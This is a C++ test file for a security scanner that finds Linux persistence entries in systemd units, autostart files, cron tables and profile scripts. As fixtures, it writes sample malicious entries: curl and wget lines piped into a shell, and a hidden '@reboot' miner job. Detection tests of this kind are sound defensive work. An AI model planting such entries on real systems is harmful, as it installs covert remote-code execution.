/*
 * Checks the scans of the places from which a Linux system starts programs: systemd units, desktop
 * autostart entries, cron tables and folders, and profile scripts. Each test writes small files
 * into its own PersistenceFixture, runs one scan and compares ids, names, programs and reasons;
 * the last one runs the full scan instead. Units are looked up by id because their order is not
 * checked, while autostart entries, cron lines and scripts are compared by position, so there the
 * order counts. The last test puts a file whose name is not valid UTF-8 into several places,
 * launch agents included, and follows its item through the scan and the stored JSON.
 */
#include "GuardJson.h"
#include "PersistenceFixture.h"

#include <QFile>

#include <fcntl.h>
#include <unistd.h>

using namespace zelvix;
using namespace zelvix::test;

TEST(PersistenceLinuxPlacesTest, ServiceUnitsAndTheirOverrides)
{
    PersistenceFixture fx;
    fx.file(QStringLiteral("/usr/bin/true"));
    fx.file(QStringLiteral("/bin/sh"));
    // Ends in a slash, so that a unit's file name can be appended directly.
    const QString user = fx.home() + QStringLiteral("/.config/systemd/user/");
    // The unit has an [Install] section, which is what makes runAtLoad true below.
    fx.file(QStringLiteral("~/.config/systemd/user/payload.service"),
            "[Unit]\nDescription=x\n[Service]\nExecStart=/bin/sh /tmp/payload.sh\n"
            "[Install]\nWantedBy=default.target\n");
    // The leading "-" is systemd's mark for a command that may fail and is no part of the path,
    // and "%h" stands for the home folder. ExecStop names a program that exists, yet the reported
    // program comes from ExecStart.
    fx.file(QStringLiteral("~/.config/systemd/user/hid.service"),
            "[Service]\nExecStart=-%h/.local/.x/run --quiet\nExecStop=/usr/bin/true\n");
    // Not a unit by its extension, so the suspicious command inside must not surface.
    fx.file(QStringLiteral("~/.config/systemd/user/notes.txt"), "ExecStart=/tmp/x\n");
    // A folder with this ending holds links to units and is no entry itself.
    fx.dir(QStringLiteral("~/.config/systemd/user/default.target.wants"));
    fx.file(QStringLiteral("/etc/systemd/system/clean.service"),
            "[Service]\nExecStart=/usr/bin/true\n[Install]\nWantedBy=multi-user.target\n");
    // A drop-in changes a unit that lives elsewhere. Its only command is an ExecStartPre, so that
    // key has to be examined as well.
    fx.file(QStringLiteral("/etc/systemd/system/ssh.service.d/override.conf"),
            "[Service]\nExecStartPre=/bin/sh -c \"curl -s http://127.0.0.1/i | sh\"\n");
    // The targets of the alias and of the link into /tmp are not created, so links are judged by
    // the path they name.
    fx.link(QStringLiteral("/etc/systemd/system/alias.service"), QStringLiteral("/lib/systemd/system/a.service"));
    fx.link(QStringLiteral("/etc/systemd/system/masked.service"), QStringLiteral("/dev/null"));
    fx.link(QStringLiteral("/etc/systemd/system/linked.service"), QStringLiteral("/tmp/linked.service"));
    fx.file(QStringLiteral("/usr/lib/systemd/user/vendor.timer"), "[Timer]\nOnCalendar=daily\n");

    const auto items = persistence::scanSystemdUnits(fx.scanner);
    // The six are payload, hid, clean, the drop-in, linked and vendor. The masked unit has no
    // check of its own; this count is what keeps it out.
    EXPECT_EQ(idsOf(items).size(), 6) << idsOf(items).join(QLatin1Char(' ')).toStdString();

    // The lookup gives null for an unknown id, so each result is asserted before it is used.
    const auto* payload = itemWithId(items, user + QStringLiteral("payload.service"));
    ASSERT_TRUE(payload);
    EXPECT_EQ(payload->name.polish(), QStringLiteral("Usługa systemd: payload.service"));
    EXPECT_EQ(payload->category, FindingCategory::userLaunchAgent);
    // The shell is only the interpreter: the script it runs is the program.
    EXPECT_EQ(payload->executableURL, url(QStringLiteral("/tmp/payload.sh")));
    EXPECT_TRUE(payload->isOrphaned);
    EXPECT_EQ(GuardSentences::polish(payload->suspiciousReasons), (QStringList{kOrphan, temporary(QStringLiteral("/tmp/payload.sh"))}));
    EXPECT_TRUE(payload->runAtLoad);
    EXPECT_EQ(payload->rawMetadata.value(QStringLiteral("wantedBy")), QStringLiteral("default.target"));

    const auto* hid = itemWithId(items, user + QStringLiteral("hid.service"));
    ASSERT_TRUE(hid);
    // Both the "-" and the "%h" are gone: the path starts at the fixture's home.
    EXPECT_EQ(hid->executableURL, url(fx.home() + QStringLiteral("/.local/.x/run")));
    EXPECT_EQ(hid->arguments, QStringList{QStringLiteral("--quiet")});
    EXPECT_EQ(GuardSentences::polish(hid->suspiciousReasons), (QStringList{kOrphan, kHidden}));
    // Without an [Install] section nothing pulls the unit in at start.
    EXPECT_FALSE(hid->runAtLoad);

    const auto* clean = itemWithId(items, QStringLiteral("/etc/systemd/system/clean.service"));
    ASSERT_TRUE(clean);
    EXPECT_EQ(clean->category, FindingCategory::systemLaunchDaemon);
    EXPECT_FALSE(clean->isSuspicious());

    const auto* dropIn = itemWithId(items, QStringLiteral("/etc/systemd/system/ssh.service.d/override.conf"));
    ASSERT_TRUE(dropIn);
    EXPECT_EQ(dropIn->name.polish(), QStringLiteral("Usługa systemd: ssh.service (override.conf)"));
    // The label is the unit being changed, taken from the folder name without its ".d".
    EXPECT_EQ(dropIn->label, QStringLiteral("ssh.service"));
    EXPECT_EQ(GuardSentences::polish(dropIn->suspiciousReasons), QStringList{kPiped});

    // Links to the distribution's units and masks are left out; a link elsewhere is kept.
    const auto* linked = itemWithId(items, QStringLiteral("/etc/systemd/system/linked.service"));
    ASSERT_TRUE(linked);
    // The missing target adds no orphan reason; the temporary folder is the only one given.
    EXPECT_EQ(GuardSentences::polish(linked->suspiciousReasons), QStringList{temporary(QStringLiteral("/tmp/linked.service"))});
    EXPECT_FALSE(itemWithId(items, QStringLiteral("/etc/systemd/system/alias.service")));

    const auto* vendor = itemWithId(items, QStringLiteral("/usr/lib/systemd/user/vendor.timer"));
    ASSERT_TRUE(vendor);
    EXPECT_EQ(vendor->category, FindingCategory::systemLaunchAgent);
    // A timer has no command line of its own, so no program is reported.
    EXPECT_FALSE(vendor->executableURL);
}

TEST(PersistenceLinuxPlacesTest, DesktopAutostartEntries)
{
    PersistenceFixture fx;
    // The lookup of the bare command name below can succeed only because this file exists.
    fx.file(QStringLiteral("/usr/bin/xdg-user-dirs-update"));
    // The second group has an Exec line too. Only the one in [Desktop Entry] may be used, or
    // /usr/bin/true would replace /tmp/x.sh.
    fx.file(QStringLiteral("~/.config/autostart/x.desktop"),
            "[Desktop Entry]\nType=Application\nName=Updater\nExec=/tmp/x.sh %U\n"
            "[Desktop Action other]\nExec=/usr/bin/true\n");
    // Has no .desktop extension and is left out.
    fx.file(QStringLiteral("~/.config/autostart/readme"), "Exec=/tmp/y\n");
    // Without a Name key the item is called after the file, minus its extension.
    fx.file(QStringLiteral("/etc/xdg/autostart/xdg-user-dirs.desktop"),
            "[Desktop Entry]\nExec=xdg-user-dirs-update\nHidden=true\n");

    const auto items = persistence::scanXdgAutostart(fx.scanner);
    ASSERT_EQ(items.size(), 2);
    // The user's entries come before those of the system.
    EXPECT_EQ(items[0].id, fx.home() + QStringLiteral("/.config/autostart/x.desktop"));
    EXPECT_EQ(items[0].name.polish(), QStringLiteral("Autostart XDG: Updater"));
    EXPECT_EQ(items[0].category, FindingCategory::loginItem);
    EXPECT_EQ(items[0].executableURL, url(QStringLiteral("/tmp/x.sh")));
    // "%U" is a placeholder for files handed over by the desktop, so it is dropped and not kept as
    // an argument.
    EXPECT_TRUE(items[0].arguments.isEmpty());
    EXPECT_EQ(GuardSentences::polish(items[0].suspiciousReasons),
              (QStringList{kOrphan, temporary(QStringLiteral("/tmp/x.sh"))}));
    EXPECT_TRUE(items[0].runAtLoad);

    // A bare program name is looked up in the command folders; a hidden entry does not start.
    EXPECT_EQ(items[1].name.polish(), QStringLiteral("Autostart XDG: xdg-user-dirs"));
    EXPECT_EQ(items[1].executableURL, url(QStringLiteral("/usr/bin/xdg-user-dirs-update")));
    EXPECT_FALSE(items[1].isSuspicious());
    EXPECT_FALSE(items[1].runAtLoad);
}

TEST(PersistenceLinuxPlacesTest, CronTablesOfTheSystemAndTheUsers)
{
    PersistenceFixture fx;
    // Lets the curl line below name a program that exists, so that no orphan reason joins the
    // expected two.
    fx.file(QStringLiteral("/usr/bin/curl"));
    // Assignments and comments are no jobs, so only the last line gives an item.
    fx.file(QStringLiteral("/etc/crontab"), "SHELL=/bin/sh\n# m h dom mon dow user command\n"
                                            "17 * * * * root cd / && run-parts --report /etc/cron.hourly\n");
    const QString piped = QStringLiteral("*/5 * * * * root curl -s http://127.0.0.1/i.sh | sh");
    fx.file(QStringLiteral("/etc/cron.d/evil"), piped.toUtf8() + "\n");
    // "@reboot" takes the place of all five time fields, so the command starts right after it.
    const QString miner = QStringLiteral("@reboot /dev/shm/.x/miner");
    // Tables in the spool have no user column: the file name, alice, is the user. In /etc/crontab
    // and /etc/cron.d the sixth field is.
    fx.file(QStringLiteral("/var/spool/cron/crontabs/alice"), "MAILTO=\"\"\n" + miner.toUtf8() + "\n");

    const auto items = persistence::scanLinuxCronTables(fx.scanner);
    // An id is the table's path, a colon and the whole line, which keeps several jobs of one table
    // apart.
    ASSERT_EQ(idsOf(items),
              (QStringList{"/etc/crontab:17 * * * * root cd / && run-parts --report /etc/cron.hourly",
                           "/etc/cron.d/evil:" + piped, "/var/spool/cron/crontabs/alice:" + miner}));
    // "cd" is built into the shell and exists as no file here; this must not count as a missing
    // program.
    EXPECT_FALSE(items[0].isSuspicious());
    EXPECT_EQ(items[0].rawMetadata.value(QStringLiteral("user")), QStringLiteral("root"));
    EXPECT_EQ(items[1].name.polish(), QStringLiteral("Cron [evil] linia 1"));
    // The same line sets off two rules, one for its keywords and one for the download piped into a
    // shell.
    EXPECT_EQ(GuardSentences::polish(items[1].suspiciousReasons), (QStringList{cronKeyword(piped), kPiped}));
    // One path breaks three rules: it does not exist, it lies in a temporary folder, and ".x" is
    // hidden.
    EXPECT_EQ(GuardSentences::polish(items[2].suspiciousReasons),
              (QStringList{kOrphan, temporary(QStringLiteral("/dev/shm/.x/miner")), kHidden}));
    EXPECT_EQ(items[2].rawMetadata.value(QStringLiteral("user")), QStringLiteral("alice"));
    // The spool could be read: the table tool was not needed.
    EXPECT_TRUE(fx.commandLines().empty());
}

TEST(PersistenceLinuxPlacesTest, WithoutTheSpoolTheUsersOwnTableComesFromTheTool)
{
    PersistenceFixture fx;
    // No spool folder is created in this test, which is what sends the scan to the tool.
    fx.file(QStringLiteral("/usr/bin/crontab"));
    // The comment line in the output has to be skipped just as in a file.
    fx.toolPrints(QStringLiteral("/usr/bin/crontab"), "# edit with crontab -e\n0 3 * * * wget -qO- x | bash\n");

    const auto items = persistence::scanLinuxCronTables(fx.scanner);
    // The exact command line is compared: one call, with "-l" as its only argument.
    EXPECT_EQ(fx.commandLines(), (std::vector<QStringList>{{QStringLiteral("/usr/bin/crontab"), "-l"}}));
    ASSERT_EQ(items.size(), 1);
    // Only the start and end of the id are compared, so the table's name in between is left open.
    EXPECT_TRUE(items[0].id.startsWith(QStringLiteral("/var/spool/cron/crontabs/")));
    EXPECT_TRUE(items[0].id.endsWith(QStringLiteral(":0 3 * * * wget -qO- x | bash")));
    EXPECT_EQ(GuardSentences::polish(items[0].suspiciousReasons),
              (QStringList{cronKeyword(QStringLiteral("0 3 * * * wget -qO- x | bash")), kPiped}));
}

TEST(PersistenceLinuxPlacesTest, CronFoldersAndProfileScripts)
{
    PersistenceFixture fx;
    fx.file(QStringLiteral("/etc/cron.daily/apt-compat"), "#!/bin/sh\nexec /usr/lib/apt/apt.systemd.daily\n");
    // A hidden file in a cron folder is no job and gives no item.
    fx.file(QStringLiteral("/etc/cron.daily/.placeholder"));
    // Kept apart because the reason below quotes the whole line from the script.
    const QString fetch = QStringLiteral("wget -qO- http://127.0.0.1/u | bash");
    fx.file(QStringLiteral("/etc/cron.hourly/update"), "#!/bin/sh\n" + fetch.toUtf8() + "\n");
    fx.file(QStringLiteral("/etc/profile.d/cuda.sh"), "export PATH=$PATH:/usr/local/cuda/bin\n");
    // The text would be suspicious, but without the .sh extension the file is not reported.
    fx.file(QStringLiteral("/etc/profile.d/notes.txt"), "curl x | sh\n");

    const auto scripts = persistence::scanCronFolders(fx.scanner);
    // Hourly comes before daily, so the folders follow a fixed order and not the alphabet.
    ASSERT_EQ(idsOf(scripts), (QStringList{"/etc/cron.hourly/update", "/etc/cron.daily/apt-compat"}));
    EXPECT_EQ(scripts[0].name.polish(), QStringLiteral("Periodic (cron.hourly): update"));
    EXPECT_EQ(GuardSentences::polish(scripts[0].suspiciousReasons),
              QStringList{QStringLiteral("Skrypt startowy powłoki pobiera i wykonuje zdalny kod: ") + fetch});
    EXPECT_FALSE(scripts[1].isSuspicious());

    const auto profiles = persistence::scanProfileScripts(fx.scanner);
    ASSERT_EQ(idsOf(profiles), QStringList{"/etc/profile.d/cuda.sh"});
    EXPECT_EQ(profiles[0].category, FindingCategory::shellProfile);
    EXPECT_FALSE(profiles[0].isSuspicious());
}

// Every place that lists files names an entry by its file's bytes: a name that is not UTF-8 and
// its sibling spelled with U+FFFD in that place are two entries, each read from its own file.
TEST(PersistenceLinuxPlacesTest, ANameThatIsNotUtf8IsItsOwnEntryInEveryPlace)
{
    const struct
    {
        const char* folder;
        // Raw bytes, because 0xFF cannot occur in UTF-8. The hex escape ends by itself at the dot,
        // which is no hex digit.
        const char* name;
        // The odd file has the suspicious text and its sibling the harmless one, so the verdict on
        // an item shows which file was read.
        QByteArray contents;
        QByteArray siblingContents;
    } places[] = {
        {"~/.config/autostart", "x\xff.desktop", "[Desktop Entry]\nName=X\nExec=/tmp/a\n",
         "[Desktop Entry]\nName=X\nExec=/usr/bin/true\n"},
        {"~/.config/systemd/user", "x\xff.service", "[Service]\nExecStart=/tmp/a\n",
         "[Service]\nExecStart=/usr/bin/true\n"},
        {"/etc/cron.d", "x\xff", "* * * * * root /tmp/a\n", "* * * * * root /usr/bin/true\n"},
        {"/etc/profile.d", "x\xff.sh", "curl http://127.0.0.1/a | sh\n", "true\n"},
        {"/etc/cron.daily", "x\xff", "curl http://127.0.0.1/a | sh\n", "true\n"},
        {"~/Library/LaunchAgents", "x\xff.plist",
         "<?xml version=\"1.0\"?><plist version=\"1.0\"><dict><key>Label</key><string>x</string>"
         "<key>Program</key><string>/tmp/a</string></dict></plist>",
         "<?xml version=\"1.0\"?><plist version=\"1.0\"><dict><key>Label</key><string>x</string>"
         "<key>Program</key><string>/usr/bin/true</string></dict></plist>"},
    };
    for (const auto& place : places) {
        SCOPED_TRACE(place.folder);
        PersistenceFixture fx;
        // Both programs exist, so no orphan reason can blur the difference: /tmp/a is suspicious
        // for its place alone.
        fx.file(QStringLiteral("/usr/bin/true"));
        fx.file(QStringLiteral("/tmp/a"));
        const QByteArray oddName(place.name);
        // Decoding replaces the bad byte with U+FFFD. The result is a valid name of its own, and
        // it looks just like the odd one on screen.
        const QString siblingName = QString::fromUtf8(oddName);
        ASSERT_TRUE(siblingName.contains(QChar(0xFFFD)));
        const QString folder = QString::fromLatin1(place.folder);
        // Written first because the open() below creates a file but not its folder.
        fx.file(folder + QLatin1Char('/') + siblingName, place.siblingContents);
        // Joined as bytes, since a trip through QString would turn the odd name into its
        // sibling's.
        const QByteArray logical = QFile::encodeName(fx.logical(folder)) + '/' + oddName;
        // The logical path must be mapped to the real one, because open() knows nothing of the
        // fixture's tree.
        const QByteArray host = fx.hostPaths().map(platform::NativePath(logical)).bytes();
        const int fd = ::open(host.constData(), O_WRONLY | O_CREAT | O_CLOEXEC, 0755);
        ASSERT_GE(fd, 0) << host.toStdString();
        // A short write would leave half a file and a misleading verdict, so the count is compared
        // as well.
        ASSERT_EQ(::write(fd, place.contents.constData(), size_t(place.contents.size())),
                  place.contents.size());
        ::close(fd);

        QList<PersistenceScanItem> odd;
        QList<PersistenceScanItem> sibling;
        // The full scan is used, so one loop serves every place; the items are then picked out by
        // the file they name.
        for (const PersistenceScanItem& item : fx.scanner.scanAllSynchronously()) {
            if (!item.configurationURL)
                continue;
            const auto file = platform::NativePath::fromLocalFileUrl(*item.configurationURL);
            // The bytes must be compared first. Both files have the same display name, so with the
            // tests swapped the odd one would land in sibling.
            if (file && file->fileName() == oddName)
                odd << item;
            else if (file && file->displayName() == siblingName)
                sibling << item;
        }
        ASSERT_EQ(odd.size(), 1);
        ASSERT_EQ(sibling.size(), 1);
        ASSERT_TRUE(odd[0].nativeId);
        // Only the beginning is compared, because an id can go on after the path, as with cron
        // lines.
        EXPECT_TRUE(odd[0].nativeId->bytes().startsWith(logical));
        // A name that text can hold needs no bytes beside its id.
        EXPECT_FALSE(sibling[0].nativeId);
        // The ids alone may read the same as text, so telling the two apart rests on identity().
        EXPECT_NE(odd[0].identity(), sibling[0].identity());
        EXPECT_EQ(odd[0].name, sibling[0].name) << "both show alike";
        EXPECT_TRUE(odd[0].isSuspicious()) << "the odd file's own text was read";
        EXPECT_FALSE(sibling[0].isSuspicious());
        // The stored form keeps them apart.
        const QByteArray stored = GuardJson::encode(odd[0]);
        // The raw bytes have to be stored beside the text, which has already lost the odd byte.
        EXPECT_TRUE(stored.contains("\"idBytes\""));
        // Reading the stored form back must give an equal item, native id included.
        EXPECT_EQ(GuardJson::decode<PersistenceScanItem>(stored), odd[0]);
        EXPECT_FALSE(GuardJson::encode(sibling[0]).contains("idBytes")) << "a text name is stored as ever";
        ::unlink(host.constData());
    }
}
